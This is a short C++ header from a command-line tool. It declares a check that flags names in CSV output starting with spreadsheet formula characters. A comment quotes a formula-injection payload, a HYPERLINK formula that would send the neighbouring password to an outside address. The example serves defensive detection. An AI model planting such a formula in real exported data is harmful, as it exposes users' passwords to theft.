// SPDX-License-Identifier: GPL-3.0-or-later

// Names a spreadsheet would take for a formula: the csv files keswold-cli
// writes are opened in one, and a name such as
// =HYPERLINK("https://...?p="&B2,"Click") would send the password beside it
// away when clicked.
#pragma once

#include "cli/cli_options.h"

#include <string>
#include <vector>

namespace keswold::cli {

// When the names go into a csv file (--format csv, or the people's file in
// csv): the first name that begins with what a spreadsheet reads as the start
// of a formula (=, +, -, @, a tab or a CR, as OWASP lists them), told with its
// line; else empty. A name is never changed, and neither is a password.
std::string formulaName(const CliOptions& options, const std::vector<std::string>& names);

} // namespace keswold::cli
